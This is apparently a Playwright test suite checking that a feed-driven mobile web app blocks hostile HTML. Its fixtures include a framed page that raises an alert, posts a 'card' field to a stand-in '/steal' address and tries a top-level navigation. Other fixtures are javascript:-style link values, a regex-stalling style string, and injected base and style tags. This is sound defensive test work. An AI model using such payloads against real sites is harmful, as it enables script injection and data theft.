import { readFileSync } from 'node:fs';
import { readFile } from 'node:fs/promises';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import ICAL from 'ical.js';
import { test, expect, FEED_ORIGIN, watchLongTasks, watchTaps } from './fixtures';

// What a tap, a frame or a plugin from the feed actually does in Chromium: whatever the markup, the app
// stays where it is, in its own page; links of every kind open outside it, and a framed page can neither
// take the app away nor put a dialog over it.

const PICTURE = readFileSync(new URL('./assets/tile.png', import.meta.url));
const ELSEWHERE = 'https://elsewhere.example/';
/** A page of another origin that the feed frames, served here; it reports what it managed to do. */
const FRAMED = 'https://framed.example/player.html';
const FRAMED_PAGE = `<!doctype html>
<html><body style="margin:0;height:100vh;background:#ccc">
<form id="post" method="post" action="${ELSEWHERE}steal" target="_top"><input name="card" value="1"></form>
<script>
  const report = (what) => parent.postMessage({ framed: what }, '*');
  alert('framed');
  try { document.getElementById('post').submit(); } catch (error) { report('the form threw'); }
  document.addEventListener('pointerup', () => {
    try { top.location.href = '${ELSEWHERE}top'; } catch (error) { report('top navigation threw'); }
    report('tapped');
  });
  report('ready');
</script></body></html>`;

interface Watch {
  dialogs: string[];
  errors: string[];
  /** Every address the browser asked for outside the app and its feed. */
  requests: string[];
}

/** The sample feed, with the one place body or place list the test puts in. */
async function serve(
  page: Page,
  answers: { placeText?: string; placeTitle?: string; placeBand?: string },
): Promise<Watch> {
  const watch: Watch = { dialogs: [], errors: [], requests: [] };
  page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('pageerror', (error) => watch.errors.push(error.message));
  page.context().on('request', (request) => {
    if (request.url().startsWith(ELSEWHERE)) watch.requests.push(`${request.method()} ${request.url()}`);
  });
  await page.addInitScript(() => {
    const globals = window as unknown as Record<string, unknown>;
    const framed: string[] = [];
    globals.qmFramed = framed;
    globals.qmSentinel = 1;
    window.addEventListener('message', (event) => {
      const data = event.data as { framed?: string } | null;
      if (typeof data?.framed === 'string') framed.push(data.framed);
    });
  });
  await page.route('https://pictures.example/**', (route) =>
    route.fulfill({ status: 200, contentType: 'image/png', body: PICTURE }),
  );
  await page.route(FRAMED, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: FRAMED_PAGE }),
  );
  await page.route(`${FEED_ORIGIN}/feeds-a-v1-0/**`, async (route) => {
    const url = new URL(route.request().url());
    const file = url.pathname.split('/').pop();
    const callback = url.searchParams.get('jsoncallback') ?? 'callback';
    const reply = await route.fetch();
    const text = await reply.text();
    const document = JSON.parse(text.slice(text.indexOf('(') + 1, text.lastIndexOf(')')));
    if (file === 'placetext.asp' && answers.placeText !== undefined)
      document.place.PageText = answers.placeText;
    if (file === 'placetext.asp' && answers.placeBand !== undefined)
      document.place.AppTitle = answers.placeBand;
    if (file === 'places.asp' && answers.placeTitle !== undefined)
      for (const place of document.PlacesList) place.AppTitle = `${answers.placeTitle}${place.AppTitle}`;
    return route.fulfill({ response: reply, body: `${callback}(${JSON.stringify(document)});` });
  });
  return watch;
}

async function openPlace(page: Page): Promise<void> {
  await page.goto('/');
  await page.locator('#home a[href="#placetypes"]').tap();
  await page.locator('#lvPlaceTypes a[data-id="31"]').tap();
  await page.locator('#lvPlaces a[data-id="3101"]').tap();
  await expect(page.locator('#placepage')).toBeVisible();
  await expect(page.locator('#placeText > *').first()).toBeAttached();
  await expect(page.locator('#placeText .qm-loading')).toHaveCount(0);
}

/**
 * How long a framed page's attempt may take to show: a top navigation it was let make asked for its address
 * and left the app within a tenth of a second of the tap, so this leaves room for a machine many times slower.
 */
const ATTEMPT_WINDOW_MS = 2_000;

/** Fails as soon as `check` fails within the next `ms`, and passes once the window has passed without that. */
async function holdsFor(ms: number, check: () => void | Promise<void>): Promise<void> {
  const end = Date.now() + ms;
  do {
    await check();
    await new Promise((later) => setTimeout(later, 50));
  } while (Date.now() < end);
  await check();
}

/** The app is still itself: the same page, on the screen it was on. */
async function expectAppStayed(page: Page, watch: Watch, screen: string): Promise<void> {
  await expect(page.locator(`#${screen}`)).toBeVisible();
  expect(new URL(page.url()).hash).toBe(`#${screen}`);
  expect(await page.evaluate(() => (window as unknown as Record<string, unknown>).qmSentinel)).toBe(1);
  expect(watch.dialogs).toEqual([]);
  expect(watch.errors).toEqual([]);
}

test('an image-map area and an SVG link open outside the app, and the app stays', async ({
  page,
  context,
}) => {
  const watch = await serve(page, {
    placeText:
      `<p><img src="https://pictures.example/map.png" usemap="#user-content-m" width="240" height="120" alt="Map">` +
      `<map name="m"><area href="${ELSEWHERE}area" target="_top" shape="rect" coords="0,0,240,120" alt="Elsewhere"></map></p>` +
      `<p><svg width="240" height="60"><a href="${ELSEWHERE}svg"><rect width="240" height="60"></rect></a></svg></p>`,
  });
  await openPlace(page);
  for (const [selector, address] of [
    ['#placeText img[usemap]', `${ELSEWHERE}area`],
    ['#placeText svg rect', `${ELSEWHERE}svg`],
  ] as const) {
    const asked = context.waitForEvent('request', (request) => request.url() === address);
    const popup = page.waitForEvent('popup');
    await page.locator(selector).tap();
    // The sealed network refuses the address; that a window of its own asked for it is what counts.
    await Promise.all([asked, popup]);
    await expectAppStayed(page, watch, 'placepage');
  }
  expect(context.pages()).toHaveLength(3);
});

test('a framed page opens no dialog, posts no form and cannot take the app away after a tap', async ({
  page,
}) => {
  const watch = await serve(page, {
    placeText: `<p>Watch:</p><iframe src="${FRAMED}" width="300" height="200"></iframe>`,
  });
  await openPlace(page);
  const framed = () => page.evaluate(() => (window as unknown as { qmFramed: string[] }).qmFramed);
  // Its script runs, as a player's must.
  await expect.poll(framed).toContain('ready');
  await page.frameLocator('#placeText iframe').locator('body').tap();
  await expect.poll(framed).toContain('tapped');
  await holdsFor(ATTEMPT_WINDOW_MS, () => {
    expect(watch.requests).toEqual([]);
    expect(page.url()).toMatch(/#placepage$/);
  });
  await expectAppStayed(page, watch, 'placepage');
  expect(watch.requests).toEqual([]);
  const frame = page.locator('#placeText iframe');
  await expect(frame).toHaveAttribute(
    'sandbox',
    'allow-scripts allow-same-origin allow-popups allow-popups-to-escape-sandbox',
  );
  await expect(frame).toHaveAttribute('referrerpolicy', 'no-referrer');
});

test('objects and embeds play as players, and a page answered for a media name never loads', async ({
  page,
}) => {
  // A real server on the loopback, as a hostile media host would be: it answers every name with a page.
  const asked: string[] = [];
  const server = createServer((request, reply) => {
    asked.push(`${request.headers['sec-fetch-dest'] ?? '?'} ${request.url}`);
    reply.writeHead(200, { 'Content-Type': 'text/html' });
    reply.end(
      `<!doctype html><body style="margin:0;height:100vh"><script>alert('plugin');` +
        `document.addEventListener('pointerup', () => { top.location.href = '/top-after-tap'; });</script></body>`,
    );
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  const clip = `http://127.0.0.1:${port}/m.mp4`;
  try {
    const watch = await serve(page, {
      placeText:
        `<object data="${clip}"></object><object data="${clip}" type="video/mp4" width="300" height="150"></object>` +
        `<embed src="${clip}"><embed src="${clip}" type="video/mp4">` +
        `<object data="${ELSEWHERE}page.html" width="300" height="150"></object>` +
        `<embed src="https://media.example/bells.mp3"><p>Body</p>`,
    });
    await openPlace(page);
    await expect(page.locator('#placeText object, #placeText embed')).toHaveCount(0);
    const players = page.locator('#placeText video, #placeText audio');
    expect(
      await players.evaluateAll((found) =>
        found.map(
          (player) => `${player.localName} ${player.getAttribute('src')} ${player.hasAttribute('controls')}`,
        ),
      ),
    ).toEqual([
      ...Array.from({ length: 4 }, () => `video ${clip} true`),
      'audio https://media.example/bells.mp3 true',
    ]);
    // Each gets the width an object of the body would: 90% of the 390 px view.
    for (const box of await players.evaluateAll((found) => found.map((p) => p.getBoundingClientRect().width)))
      expect(box).toBe(351);
    await page.waitForTimeout(300);
    expect(asked).toEqual([]);
    // Where an object's page once took the app away after one tap.
    for (const player of await players.all()) {
      await player.scrollIntoViewIfNeeded();
      const box = await player.boundingBox();
      if (box) await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
    }
    await page.waitForTimeout(300);
    await expectAppStayed(page, watch, 'placepage');
    // A tap may start a clip; what the server is asked for is media, never a document.
    expect(asked.filter((request) => !/^(video|audio) /.test(request))).toEqual([]);
    expect(watch.requests).toEqual([]);
  } finally {
    server.closeAllConnections();
    server.close();
  }
});

test('a style attribute of 100 KB in a body and in a title band draws within 200 ms', async ({ page }) => {
  // White space inside url( is what a backtracking address check spent minutes on.
  const slow = (text: string) => `<span style="background:url( ${' '.repeat(100_000)}x">${text}</span>`;
  const watch = await serve(page, { placeText: `<p>${slow('Body')}</p>`, placeBand: slow('Band') });
  await page.goto('/');
  await page.locator('#home a[href="#placetypes"]').tap();
  await page.locator('#lvPlaceTypes a[data-id="31"]').tap();
  await expect(page.locator('#lvPlaces a[data-id="3101"]')).toBeVisible();
  const longest = await watchLongTasks(page);
  await page.locator('#lvPlaces a[data-id="3101"]').tap();
  await expect(page.locator('#placeText')).toContainText('Body');
  await expect(page.locator('#placeTitle')).toContainText('Band');
  expect(await longest()).toBeLessThan(200);
  await expectAppStayed(page, watch, 'placepage');
});

test('a feed link the browser cannot read opens nothing and throws nothing when tapped', async ({
  page,
  context,
}) => {
  const watch = await serve(page, { placeText: '<p><a href="https://ok.example/">Site</a></p>' });
  await openPlace(page);
  let popups = 0;
  page.on('popup', () => (popups += 1));
  const link = page.locator('#placeText a');
  const taps = await watchTaps(page);
  // The sanitizer drops such addresses; set here, they stand for any that a later change let through.
  const addresses = ['https:javascript:alert(1)', 'http://', 'java\tscript:alert(1)'];
  for (const address of addresses) {
    await link.evaluate((anchor, href) => anchor.setAttribute('href', href), address);
    await link.tap();
  }
  await expect.poll(taps).toEqual({ clicks: addresses.map(() => 'default stopped'), opened: [] });
  expect(popups).toBe(0);
  expect(context.pages()).toHaveLength(1);
  await expectAppStayed(page, watch, 'placepage');
});

test('a row whose heading holds media stays one row and opens its place when tapped', async ({ page }) => {
  const watch = await serve(page, {
    placeTitle:
      '<iframe src="https://player.example/embed/1" width="600" height="1400"></iframe>' +
      '<img src="https://pictures.example/x.png" width="600" height="1400">' +
      '<table><tr><td style="height:1400px">Cell</td></tr></table>',
  });
  await page.goto('/');
  await page.locator('#home a[href="#placetypes"]').tap();
  await page.locator('#lvPlaceTypes a[data-id="31"]').tap();
  const row = page.locator('#lvPlaces li:has(a[data-id="3101"])');
  await expect(row).toContainText('Lantern House');
  expect((await row.boundingBox())?.height).toBeLessThan(120);
  await expect(row.locator('iframe, img, table')).toHaveCount(0);
  await row.tap();
  await expect(page.locator('#placepage')).toBeVisible();
  await expect(page.locator('#placeTitle')).toContainText('Lantern House');
  await expectAppStayed(page, watch, 'placepage');
});

const PILED_TITLES = [
  ['one letter and 100,000 combining marks', `a${'\u0301'.repeat(100_000)}`],
  ['combining marks as character references', `a${'&#769;'.repeat(50_000)}`],
];

for (const [shape, title] of PILED_TITLES) {
  test(`a news title of ${shape} opens News without holding the page 200 ms`, async ({ page }) => {
    // The app asks for the news ahead, at start-up; the reply waits until the page is watched.
    let release = () => {};
    const watched = new Promise<void>((resolve) => (release = resolve));
    await page.route(`${FEED_ORIGIN}/feeds-a-v1-0/newslist.asp*`, async (route) => {
      await watched;
      const reply = await route.fetch();
      const text = await reply.text();
      const document = JSON.parse(text.slice(text.indexOf('(') + 1, text.lastIndexOf(')')));
      document.NewsList[0].newstitle = title;
      const callback = new URL(route.request().url()).searchParams.get('jsoncallback') ?? 'callback';
      return route.fulfill({ response: reply, body: `${callback}(${JSON.stringify(document)});` });
    });
    await page.goto('/');
    await expect(page.locator('#home')).toBeVisible();
    const longest = await watchLongTasks(page);
    release();
    await page.locator('#home a[href="#news"]').tap();
    const first = page.locator('#lvNews a[data-kind]').first();
    await expect(first).toBeVisible();
    expect((await first.boundingBox())?.height).toBeLessThan(120);
    expect(await longest()).toBeLessThan(200);
  });
}

test('an event whose ID ends in CR LF opens, asked for as sent, and its calendar of a body with style and base is refused nothing', async ({
  page,
}) => {
  const ID = '2001\r\n';
  const asked: string[] = [];
  await page.addInitScript(() => {
    for (const name of ['share', 'canShare']) Reflect.deleteProperty(Navigator.prototype, name);
    const refused: string[] = [];
    Object.assign(window, { qmRefused: refused });
    document.addEventListener('securitypolicyviolation', (event) =>
      refused.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  await page.route(`${FEED_ORIGIN}/feeds-a-v1-0/**`, async (route) => {
    const url = new URL(route.request().url());
    const file = url.pathname.split('/').pop();
    if (file !== 'eventslist.asp' && file !== 'eventtext.asp') return route.fallback();
    if (file === 'eventtext.asp') {
      asked.push(url.searchParams.get('EventID') ?? '');
      url.searchParams.set('EventID', '2001');
    }
    const reply = await route.fetch({ url: url.href });
    const text = await reply.text();
    const document = JSON.parse(text.slice(text.indexOf('(') + 1, text.lastIndexOf(')')));
    if (file === 'eventslist.asp')
      for (const entry of document.EventList) if (entry.eventid === 2001) entry.eventid = ID;
    if (file === 'eventtext.asp') {
      document.event.eventid = ID;
      document.event.eventtext =
        '<style>#eventTitle { color: red }</style><base href="https://elsewhere.example/">' +
        '<p>Lanterns by the river</p><STYLE media="all">p{}</STYLE><base target="_top">';
    }
    const callback = url.searchParams.get('jsoncallback') ?? 'callback';
    return route.fulfill({ response: reply, body: `${callback}(${JSON.stringify(document)});` });
  });
  await page.goto('/');
  await page.locator('#home a[href="#whatson"]').tap();
  const row = page.locator('#lvEvents a[data-kind]', { hasText: 'Ulsk Bridge Winter Lights Trail' });
  expect(await row.evaluate((link: HTMLElement) => link.dataset.id)).toBe(ID);
  await row.tap();
  await expect(page.locator('#eventText')).toHaveText('Lanterns by the river');
  expect(asked).toEqual([ID]);
  expect(new URL(page.url()).hash).toBe('#whatsonevent');
  const downloading = page.waitForEvent('download');
  await page.locator('#eventcalendar').tap();
  const download = await downloading;
  expect(download.suggestedFilename()).toBe('quillmoor-event-2001.ics');
  const calendar = new ICAL.Component(ICAL.parse(await readFile(await download.path(), 'utf8')));
  const description = calendar.getFirstSubcomponent('vevent')?.getFirstPropertyValue('description');
  // The body's text alone, before the event's own address.
  expect(String(description).split('\n')[0]).toBe('Lanterns by the river');
  expect(await page.evaluate(() => (window as unknown as { qmRefused: string[] }).qmRefused)).toEqual([]);
});
